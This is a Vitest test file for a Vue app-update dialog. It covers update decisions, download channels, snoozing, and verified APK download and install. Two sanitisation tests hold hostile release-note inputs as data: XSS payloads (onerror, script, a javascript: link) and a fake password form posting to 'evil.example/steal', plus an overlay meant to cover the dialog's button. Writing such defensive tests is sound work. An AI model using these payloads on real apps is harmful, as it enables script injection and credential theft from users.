// @vitest-environment jsdom
// jsdom, not happy-dom: DOMPurify's walk needs a DOM that follows the standard (happy-dom's node
// iterator stops at the first removed node, so nothing after it would be sanitised).
import { afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest'
import { flushPromises, mount, type VueWrapper } from '@vue/test-utils'
import { closeToast } from 'vant/es/toast'
import { setUpHarness, type Harness } from '@/api/testing/harness'
import { fromSandbox, sandboxSwitch, testSandbox } from '@/api/testing/sandbox-bridge'
import { $db } from '@/common/db'
import { toastShow } from '@/common/toast'
import { loadTable } from '@/locale/table-loader'
import {
  DownloadAbortedError,
  matchesPackageProof,
  PackageRefusedError,
  setAppUpdatePlatform,
  webAppUpdate,
  type AppUpdatePlatform,
  type DownloadedPackage,
  type PackageDownloadRequest,
} from '@/platform/app-update'
import { shell } from '@/platform/shell'
import { settings } from '@/settings'
import { storeKey } from '@/store'
import { readVersionInfo, type LatestRelease } from '@/api/records/app-core'
import UpgradeModal from './upgrade-modal.vue'
import { at, first } from '@/common/testing/lists'
import {
  confirmAction,
  decideUpdate,
  isSnoozed,
  listingChannel,
  packagePlan,
  SNOOZE_MS,
  type UpgradeModalExposed,
} from './upgrade-modal'

// The phone the widget runs on: a double, since a test runs in no phone.
const system = vi.hoisted(() => ({ platform: 'web', appVersionCode: 104 }))
// Vitest moves this call above the imports, which is why `system` has to come from vi.hoisted. The
// fields are read on each call, so a test can change the platform or the installed code without
// mocking again.
vi.mock('@/platform/system', () => ({
  getSystemInfo: () => ({
    platform: system.platform,
    appVersion: '1.0.4',
    appVersionCode: system.appVersionCode,
  }),
}))

/**
 * Padded to 64 hexadecimal characters, the length of a SHA-256 digest.
 */
const DIGEST = 'c0ffee'.padEnd(64, '0')
const APK = 'https://download.tavex.example/android/tavex-customer-1.0.5.apk'
/**
 * Short stand-alone addresses for the pure decisions; the widget tests compare with the build's
 * settings instead.
 */
const links = {
  appStoreUrl: 'https://store/ios',
  googlePlayUrl: 'https://store/play',
  downloadPageUrl: 'https://dl',
}

/**
 * By default an optional full update, one code above the 104 that the system double reports.
 * Overrides are spread last, so a test names only the field it is about.
 */
function release(overrides: Partial<LatestRelease> = {}): LatestRelease {
  return {
    versionCode: 105,
    isMandatory: false,
    downloadUrl: APK,
    content: '',
    updateType: 2,
    sha256: DIGEST,
    ...overrides,
  }
}

describe('update decisions', () => {
  // With type 2, a full update, 105 against 105 offers nothing, while 104 against 105 does. Type 1
  // sets hotUpdate only once the installed code has reached the release. Other types open the
  // dialog even at 110 against 105. The last row fixes the order of the checks: being up to date
  // is decided before the open dialog is looked at.
  it.each([
    // installed, latest code, type, dialog open already -> decision
    [105, 105, 2, false, { kind: 'upToDate' }],
    [106, 105, 2, false, { kind: 'upToDate' }],
    [104, 105, 2, false, { kind: 'offer', hotUpdate: false }],
    [104, 105, 1, false, { kind: 'offer', hotUpdate: false }],
    [105, 105, 1, false, { kind: 'offer', hotUpdate: true }],
    [105, 105, 3, false, { kind: 'offer', hotUpdate: false }],
    [110, 105, 7, false, { kind: 'offer', hotUpdate: false }],
    [104, 105, 2, true, { kind: 'alreadyOpen' }],
    [105, 105, 1, true, { kind: 'alreadyOpen' }],
    [105, 105, 2, true, { kind: 'upToDate' }],
  ])(
    'installed %i, latest %i, type %i, open already %s',
    (installed, versionCode, updateType, open, expected) => {
      expect(decideUpdate(installed, release({ versionCode, updateType }), open)).toEqual(expected)
    },
  )

  // decideUpdate does not read isMandatory, so 104 still gets an offer and 105 still gets none.
  it('a mandatory update is decided like any other: only the dialog differs', () => {
    expect(decideUpdate(104, release({ isMandatory: true }), false)).toEqual({
      kind: 'offer',
      hotUpdate: false,
    })
    expect(decideUpdate(105, release({ isMandatory: true }), false)).toEqual({ kind: 'upToDate' })
  })

  // With the code read as 0, even installed version 1 passes `1 >= 0`. The mandatory flag does not
  // rescue such a release, so a malformed code cannot force a dialog on users. The `latest &&`
  // narrows the type, and an unreadable record would fail the comparison.
  it('a code that is not a number counts as 0: every installed version is up to date for a full update', () => {
    const latest = readVersionInfo({ F_DigitalVersionNumber: 'abc', F_IsMandatoryUpdate: true })
    expect(latest && decideUpdate(1, latest, false)).toEqual({ kind: 'upToDate' })
  })

  // iOS is tested first, so isGoogle changes nothing there. On other platforms the flag alone
  // decides, which is why the web with isGoogle also gets 3.
  it.each([
    ['ios', false, 2],
    ['ios', true, 2],
    ['android', true, 3],
    ['android', false, 1],
    ['web', false, 1],
    ['web', true, 3],
  ])('on %s with isGoogle %s the channel is %i', (platform, isGoogle, channel) => {
    expect(listingChannel(platform, isGoogle)).toBe(channel)
  })

  // The order of the checks matters: iOS, then the Google variant, then the ability to install.
  // The second row could install packages itself and still goes to Google Play.
  it.each([
    ['ios', false, true, { kind: 'open', url: links.appStoreUrl }],
    ['android', true, true, { kind: 'open', url: links.googlePlayUrl }],
    ['android', false, true, { kind: 'download' }],
    ['web', false, false, { kind: 'open', url: links.downloadPageUrl }],
    ['web', true, false, { kind: 'open', url: links.googlePlayUrl }],
  ])('confirming on %s (isGoogle %s, installs %s)', (platform, isGoogle, installs, expected) => {
    expect(confirmAction(platform, isGoogle, installs, links)).toEqual(expected)
  })

  // An empty address is handled before the proof is built, so it leads to the download page rather
  // than to a refusal. A plain http address is refused even with a good digest.
  it.each([
    ['', DIGEST, { kind: 'downloadPage' }],
    [APK, '', { kind: 'refuse' }],
    ['http://download.tavex.example/a.apk', DIGEST, { kind: 'refuse' }],
    [APK, DIGEST, { kind: 'fetch', proof: { url: APK, sha256: DIGEST } }],
  ])('package %j with digest %j', (url, sha256, expected) => {
    expect(packagePlan(url, sha256)).toEqual(expected)
  })

  // The end is exclusive: at 1,000 + SNOOZE_MS exactly, the snooze is over. A stored 0 lies behind
  // any real time and so never snoozes.
  it.each([
    [0, 1_000, false],
    [1_000 + SNOOZE_MS, 1_000, true],
    [1_000 + SNOOZE_MS, 1_000 + SNOOZE_MS, false],
  ])('snoozed until %i, at %i: %s', (until, now, snoozed) => {
    expect(isSnoozed(until, now)).toBe(snoozed)
  })
})

// ---- the widget, against the sandbox's answers ----

interface FakeDownload {
  /**
   * Kept so that a test can read the address and headers and call onProgress itself.
   */
  request: PackageDownloadRequest
  /**
   * Set by abort(), which lets a test tell a cancelled download from one that is merely pending.
   */
  aborted: boolean
  /**
   * Resolves the download; fields left out take the values of a good package.
   */
  finish(file: Partial<DownloadedPackage>): void
  lose(error: unknown): void
}

/** A phone that installs packages: downloads are settled by the test, installs check the proof. */
function nativePhone() {
  const downloads: FakeDownload[] = []
  const platform = {
    canInstallPackages: true,
    download: vi.fn((request: PackageDownloadRequest) => {
      // The promise executor runs synchronously, so both functions are assigned before the entry
      // below uses them. The `!` tells TypeScript what it cannot see.
      let finish!: (file: DownloadedPackage) => void
      let lose!: (error: unknown) => void
      const done = new Promise<DownloadedPackage>((resolve, reject) => {
        finish = resolve
        lose = reject
      })
      const entry: FakeDownload = {
        request,
        aborted: false,
        // The defaults describe a package that passes the proof, and `file` is spread after them.
        // finish({ statusCode: 404 }) therefore differs from a good answer in the status alone.
        finish: (file) =>
          finish({ statusCode: 200, url: request.url, filePath: '/tmp/p.apk', sha256: DIGEST, ...file }),
        lose,
      }
      downloads.push(entry)
      return {
        done,
        // Aborting also rejects `done`, with the error type that lets the widget tell a cancel
        // from a failure. If the download has already settled, the rejection has no effect.
        abort() {
          entry.aborted = true
          lose(new DownloadAbortedError())
        },
      }
    }),
    install: vi.fn(async (file: DownloadedPackage, proof: { url: string; sha256: string }) => {
      // Uses the real comparison, so a widget that passed the wrong proof would fail here too.
      // Inside an async function the throw reaches the caller as a rejected promise.
      if (!matchesPackageProof(proof, file)) throw new PackageRefusedError('digest differs')
    }),
    restart: vi.fn(),
    openExternal: vi.fn((_url: string) => true),
  } satisfies AppUpdatePlatform
  return { platform, downloads }
}

/**
 * One sandbox serves the whole file, so its state outlives a test until beforeEach resets it.
 */
const sandbox = testSandbox()
let h: Harness
/**
 * Undoes the platform that place() set; a no-op when the test kept the default one.
 */
let restorePlatform: () => void
let wrapper: VueWrapper | undefined

const $ = (selector: string) => document.querySelector<HTMLElement>(selector)
/**
 * False both for an element that was never rendered and for one hidden by an inline display style.
 * Only the element itself is examined, not its ancestors.
 */
const visible = (selector: string) => {
  const element = $(selector)
  return element !== null && element.style.display !== 'none'
}
/**
 * Reads the footer only, so a button smuggled into the release notes would not show up in this
 * list.
 */
const dialogButtons = () =>
  [...document.querySelectorAll<HTMLElement>('.upgrade-modal .van-dialog__footer button')].map((b) =>
    b.textContent?.trim(),
  )
// The toast is the shared double: what the widget asked it to show last.
const toastText = () => vi.mocked(toastShow).mock.lastCall?.[0] ?? ''

/**
 * Changes only the fields given: later tests rely on earlier ones, such as the version code,
 * staying as they were. Channel 1 is the one asked for on the web and on Android without isGoogle.
 * The assertion makes a rejected switch fail here instead of as a puzzling missing dialog.
 */
async function latest(body: object) {
  expect(await sandboxSwitch(sandbox, 'app-version', { channel: 1, ...body })).toMatchObject({ ok: true })
}

/**
 * The platform is replaced before the mount, so the widget never meets the default one. Attaching
 * to the body lets the document-wide selectors above find what it renders.
 */
async function place(platform?: AppUpdatePlatform): Promise<UpgradeModalExposed> {
  if (platform) restorePlatform = setAppUpdatePlatform(platform)
  wrapper = mount(UpgradeModal, { attachTo: document.body, global: { plugins: [[h.store, storeKey]] } })
  return wrapper.vm as unknown as UpgradeModalExposed
}

/**
 * A selector that matches nothing is passed over silently, so the assertion after the click has to
 * prove that it had an effect. Flushing lets the handler's promises finish first.
 */
async function click(selector: string) {
  $(selector)?.click()
  await flushPromises()
}

// The expected texts in the widget tests are the French ones.
beforeAll(() => loadTable('fr'))

// Requests that a test does not answer itself go to the sandbox, which is reset before any test
// sets its release.
beforeEach(async () => {
  system.platform = 'web'
  system.appVersionCode = 104
  h = setUpHarness()
  h.api.otherwise(fromSandbox(sandbox))
  await sandboxSwitch(sandbox, 'reset')
  restorePlatform = () => undefined
})

// Unmounting comes first, while the test's platform and harness are still in place, because
// leaving aborts a running download. Emptying the body then removes leftover dialogs that the next
// test's selectors would find, and the shared tab bar is shown again.
afterEach(() => {
  wrapper?.unmount()
  wrapper = undefined
  restorePlatform()
  closeToast(true)
  h.restore()
  document.body.innerHTML = ''
  shell.showTabBar()
  vi.useRealTimers()
})

describe('upgrade-modal', () => {
  it.each([
    ['web', false, '1'],
    ['web', true, '3'],
    ['ios', false, '2'],
  ])(
    'on %s with isGoogle %s asks for channel %s once the system is read',
    async (platform, isGoogle, channel) => {
      system.platform = platform
      h.store.state.isGoogle = isGoogle
      const modal = await place()
      // Called at once, before the system information has been read: the request still waits for it.
      await modal.checkVerSion()
      // Comparing the whole list also proves that a single request was sent. The channel is a
      // string here because it is read from the query.
      expect(h.api.sentTo('/AppVer/GetLatestVersion').map((r) => r.query.F_ListingChannelsType)).toEqual([
        channel,
      ])
    },
  )

  it('an optional update asks with both buttons; cancel snoozes 24 hours and a later check asks again', async () => {
    // Only Date is faked and it stands still. The other timers stay real, so flushPromises can
    // still complete.
    vi.useFakeTimers({ toFake: ['Date'], now: new Date('2025-03-01T08:00:00Z') })
    await latest({ versionCode: 105 })
    const modal = await place()
    await modal.checkVerSion()
    expect($('.upgrade-modal .van-dialog__header')?.textContent).toBe(
      'Nouvelle version détectée, mise à jour ou non',
    )
    expect(dialogButtons()).toEqual(['Annuler', 'Confirmer'])
    expect($('.upgrade-modal__notes')?.textContent).toContain('Quoi de neuf')
    expect(shell.tabBar.hidden).toBe(true)

    await click('.upgrade-modal .van-dialog__cancel')
    // The refusal at 08:00 stores 08:00 of the following day, the value snoozeUntil gives.
    expect($db.get('noCheckVersion')).toBe(Date.parse('2025-03-01T08:00:00Z') + 86_400_000)
    expect(shell.tabBar.hidden).toBe(false)

    // The clock has not moved, so the snooze is still running, yet the dialog opens: checkVerSion
    // itself does not consult the snooze. A caller that wants the quiet period has to test it with
    // isSnoozed first.
    await modal.checkVerSion()
    expect(visible('.upgrade-modal')).toBe(true)
  })

  it('a mandatory update has no cancel and stores nothing; on the web confirm opens the download page', async () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    // The real web platform with two methods wrapped in spies: they behave as before, and the
    // calls can be counted.
    const web = {
      ...webAppUpdate,
      download: vi.fn(webAppUpdate.download),
      install: vi.fn(webAppUpdate.install),
    }
    await latest({ versionCode: 105, mandatory: true })
    const modal = await place(web)
    await modal.checkVerSion()
    expect($('.upgrade-modal .van-dialog__header')?.textContent).toBe(
      'Nouvelle version détectée, la version actuelle est une mise à jour forcée',
    )
    expect(dialogButtons()).toEqual(['Confirmer'])
    // A tap outside does not close it.
    await click('.van-overlay')
    expect(visible('.upgrade-modal')).toBe(true)

    await click('.upgrade-modal .van-dialog__confirm')
    expect(open).toHaveBeenCalledWith(settings.downloadPageUrl, '_blank', 'noopener,noreferrer')
    expect(web.download).not.toHaveBeenCalled()
    expect(web.install).not.toHaveBeenCalled()
    expect(visible('.upgrade-modal__progress')).toBe(false)
    // Only cancelling starts a snooze; confirming leaves none behind.
    expect($db.get('noCheckVersion')).toBe('')
    expect(shell.tabBar.hidden).toBe(false)
  })

  it('the web build never installs, not even a hot update it has reached', async () => {
    const web = {
      ...webAppUpdate,
      download: vi.fn(webAppUpdate.download),
      install: vi.fn(webAppUpdate.install),
    }
    // Code 104 equals the installed one and type 1 is a hot update, so decideUpdate answers with
    // hotUpdate true. The missing calls below are therefore down to the platform, not to the
    // decision.
    await latest({ versionCode: 104, updateType: 1 })
    const modal = await place(web)
    await modal.checkVerSion()
    expect(visible('.upgrade-modal')).toBe(true)
    expect(web.download).not.toHaveBeenCalled()
    expect(web.install).not.toHaveBeenCalled()
  })

  it.each([
    [false, ''],
    [true, 'La version actuelle est la dernière version'],
  ])('an up-to-date app opens nothing; with the flag %s it says %j', async (flag, toast) => {
    // Equal codes with a full update give upToDate. The flag changes only whether the user is
    // told.
    await latest({ versionCode: 104 })
    const modal = await place()
    await modal.checkVerSion(flag)
    expect($('.upgrade-modal')).toBeNull()
    expect(shell.tabBar.hidden).toBe(false)
    expect(toastText()).toBe(toast)
  })

  it('a failed check ends quietly and resolves', async () => {
    // An answer set for this route takes precedence over the sandbox fallback. The flag is passed
    // as well, to show that even a check asked for by the user does not reject.
    h.api.on('GET', '/AppVer/GetLatestVersion', { offline: true })
    const modal = await place()
    await expect(modal.checkVerSion(true)).resolves.toBeUndefined()
    expect($('.upgrade-modal')).toBeNull()
  })

  it('release notes run no script and follow only http(s) links, outside the app', async () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    // Each way in writes its own number: 1 from the image's error handler, 2 from the script, 3
    // from the link. A failing last assertion thus names the one that ran.
    const pwned = window as unknown as { pwned?: number }
    await latest({
      versionCode: 105,
      notes:
        '<p>Bonjour</p><img src="x" onerror="window.pwned=1"><script>window.pwned=2</script>' +
        '<a href="javascript:window.pwned=3">piège</a><a href="https://www.tavex.example/n">site</a>',
    })
    const modal = await place()
    await modal.checkVerSion()
    const notes = $('.upgrade-modal__notes')
    expect(notes?.querySelector('script')).toBeNull()
    expect(notes?.innerHTML).not.toMatch(/onerror|javascript:/)

    // The first link had the javascript: address, so tapping it must open nothing; the last one
    // has an https address and must open outside the app.
    await click('.upgrade-modal__notes a:first-of-type')
    expect(open).not.toHaveBeenCalled()
    await click('.upgrade-modal__notes a:last-of-type')
    expect(open).toHaveBeenCalledWith('https://www.tavex.example/n', '_blank', 'noopener,noreferrer')
    expect(pwned.pwned).toBeUndefined()
  })

  it('a mandatory update’s notes can neither ask for a password nor cover the dialog’s one button', async () => {
    await latest({
      versionCode: 105,
      mandatory: true,
      notes:
        '<form action="https://evil.example/steal"><input name="pin" type="password"><button>Confirmer</button></form>' +
        '<div style="position:fixed;top:0;left:0;z-index:9999;width:100vw;height:100vh" class="van-overlay">' +
        '<p>Mise à jour</p></div>',
    })
    const modal = await place()
    await modal.checkVerSion()
    const notes = $('.upgrade-modal__notes')
    // The form, input, button and div tags are gone together with their styles and classes.
    // Harmless text and paragraphs stay, so the word from the fake button remains as plain text.
    expect(notes?.innerHTML).toBe('Confirmer<p>Mise à jour</p>')
    expect(dialogButtons()).toEqual(['Confirmer'])
  })

  it('a check while the dialog is open opens no second one but shows the newest notes', async () => {
    system.platform = 'android'
    const phone = nativePhone()
    await latest({ versionCode: 105, notes: '<p>Première</p>' })
    const modal = await place(phone.platform)
    await modal.checkVerSion()
    // On a closed dialog this answer would start a hot update, since 104 has been reached. With
    // the dialog open, decideUpdate returns alreadyOpen: the notes are replaced but no download
    // begins.
    await latest({ versionCode: 104, updateType: 1, notes: '<p>Seconde</p>' })
    await modal.checkVerSion()
    expect(document.querySelectorAll('.upgrade-modal')).toHaveLength(1)
    expect($('.upgrade-modal__notes')?.textContent).toBe('Seconde')
    expect(phone.downloads).toHaveLength(0)
  })

  describe('on a phone that installs packages', () => {
    // Runs after the outer beforeEach, so the sandbox is already reset and 'android' replaces the
    // 'web' set there.
    beforeEach(async () => {
      system.platform = 'android'
      await latest({ versionCode: 105, appUrl: APK, sha256: DIGEST })
    })

    // Takes a test up to the point just after confirming. The check happens inside, so any change
    // to the release has to be made before calling this.
    async function confirmed() {
      const phone = nativePhone()
      const modal = await place(phone.platform)
      await modal.checkVerSion()
      await click('.upgrade-modal .van-dialog__confirm')
      return phone
    }

    it('downloads with progress, installs the package the server vouched for and asks to restart', async () => {
      const phone = await confirmed()
      expect(visible('.upgrade-modal__progress')).toBe(true)
      expect($('.upgrade-modal__percent')?.textContent).toBe('0%')
      const download = first(phone.downloads)
      // A partial match, because the request also carries the onProgress callback used below.
      expect(download.request).toMatchObject({
        url: APK,
        headers: { 'content-type': 'application/vnd.android.package-archive' },
      })
      download.request.onProgress?.(42)
      await flushPromises()
      expect($('.upgrade-modal__percent')?.textContent).toBe('42%')

      download.finish({})
      await flushPromises()
      // The second argument is the proof built from the server's release. It must not be taken
      // from the downloaded file, or the file would be compared with itself.
      expect(phone.platform.install).toHaveBeenCalledWith(expect.objectContaining({ url: APK }), {
        url: APK,
        sha256: DIGEST,
      })
      expect(visible('.upgrade-modal__progress')).toBe(false)
      expect($('.custom-modal .van-dialog__header')?.textContent).toBe(
        'Installation terminée oui non redémarrer',
      )
      await click('.custom-modal__button--confirm')
      expect(phone.platform.restart).toHaveBeenCalledOnce()
    })

    // Each case spoils one thing in an otherwise good download. A wrong digest or address would
    // make the install double throw, and the absent restart question shows that nothing was taken
    // as installed.
    it.each([
      ['an answer other than 200', (d: FakeDownload) => d.finish({ statusCode: 404 })],
      ['no answer at all', (d: FakeDownload) => d.lose(new TypeError('Network request failed'))],
      ['a file whose digest differs', (d: FakeDownload) => d.finish({ sha256: 'f'.repeat(64) })],
      [
        'a file served from elsewhere',
        (d: FakeDownload) => d.finish({ url: 'https://mirror.example/x.apk' }),
      ],
    ])('%s closes the progress and says the update failed, installing nothing', async (_case, settle) => {
      const phone = await confirmed()
      settle(first(phone.downloads))
      await flushPromises()
      expect(visible('.upgrade-modal__progress')).toBe(false)
      expect(toastText()).toBe('Le téléchargement du paquet d’installation a échoué')
      expect($('.custom-modal')).toBeNull()
      expect(phone.platform.restart).not.toHaveBeenCalled()
    })

    it('refuses a package that comes without a digest before downloading anything', async () => {
      // Only the digest is cleared; address and code stay as set above. packagePlan then answers
      // refuse, and the download is never reached.
      await latest({ sha256: '' })
      const phone = await confirmed()
      expect(phone.downloads).toHaveLength(0)
      expect(visible('.upgrade-modal__progress')).toBe(false)
      expect(toastText()).toBe('Le téléchargement du paquet d’installation a échoué')
    })

    it('without a package address opens the download page and leaves the progress at 0 %', async () => {
      await latest({ appUrl: '' })
      const phone = await confirmed()
      expect(phone.platform.openExternal).toHaveBeenCalledWith(settings.downloadPageUrl)
      expect(phone.downloads).toHaveLength(0)
      // The element is read whether or not the popup is showing, so this checks the percentage
      // only.
      expect($('.upgrade-modal__percent')?.textContent).toBe('0%')
    })

    it('cancel aborts the download without a word; close lets it go on to the restart question', async () => {
      const phone = await confirmed()
      // The close button shares the action class, so it is excluded to reach cancel.
      await click('.upgrade-modal__action:not(.upgrade-modal__action--close)')
      expect(first(phone.downloads).aborted).toBe(true)
      expect(visible('.upgrade-modal__progress')).toBe(false)
      // An aborted download must not be reported as a failed one.
      expect(toastText()).toBe('')
      expect(shell.tabBar.hidden).toBe(false)

      const modal = wrapper?.vm as unknown as UpgradeModalExposed
      await modal.checkVerSion()
      await click('.upgrade-modal .van-dialog__confirm')
      await click('.upgrade-modal__action--close')
      expect(visible('.upgrade-modal__progress')).toBe(false)
      // The cancelled download still holds index 0; confirming again added this one. Closing only
      // hid the popup, so finishing it still leads to the install.
      at(phone.downloads, 1).finish({})
      await flushPromises()
      expect(phone.platform.install).toHaveBeenCalledOnce()
      expect(visible('.custom-modal')).toBe(true)
    })

    it('a mandatory update offers no cancel in the progress popup', async () => {
      await latest({ mandatory: true })
      await confirmed()
      expect(
        [...document.querySelectorAll('.upgrade-modal__action')].map((b) => b.textContent?.trim()),
      ).toEqual(['Fermer'])
    })

    it('a hot update the app has reached installs in the background, then asks to restart', async () => {
      // The address and digest from beforeEach remain, so the hot update has a package to fetch.
      await latest({ versionCode: 104, updateType: 1 })
      const phone = nativePhone()
      const modal = await place(phone.platform)
      await modal.checkVerSion()
      expect(visible('.upgrade-modal')).toBe(true)
      expect(visible('.upgrade-modal__progress')).toBe(false)
      // Nobody has confirmed: the check itself started this download, which is why no progress
      // popup is showing.
      first(phone.downloads).finish({})
      await flushPromises()
      expect(phone.platform.install).toHaveBeenCalledOnce()
      expect(visible('.custom-modal')).toBe(true)
    })

    it('on iOS confirm opens the App Store page and downloads nothing, hot update or not', async () => {
      system.platform = 'ios'
      // iOS asks for channel 2, so the release is placed there. Code 104 with type 1 would install
      // in the background on Android, and the phone double can install packages, so only the
      // platform name holds it back.
      await sandboxSwitch(sandbox, 'app-version', { channel: 2, versionCode: 104, updateType: 1 })
      const phone = nativePhone()
      const modal = await place(phone.platform)
      await modal.checkVerSion()
      await click('.upgrade-modal .van-dialog__confirm')
      expect(phone.platform.openExternal).toHaveBeenCalledWith(settings.appStoreUrl)
      expect(phone.downloads).toHaveLength(0)
    })

    it('leaving the page stops the download and gives the tab bar back', async () => {
      const phone = await confirmed()
      // Hidden by hand, so the last assertion can pass only if unmounting shows the bar again.
      shell.hideTabBar()
      wrapper?.unmount()
      // Keeps afterEach from unmounting a second time.
      wrapper = undefined
      expect(first(phone.downloads).aborted).toBe(true)
      expect(shell.tabBar.hidden).toBe(false)
    })
  })
})
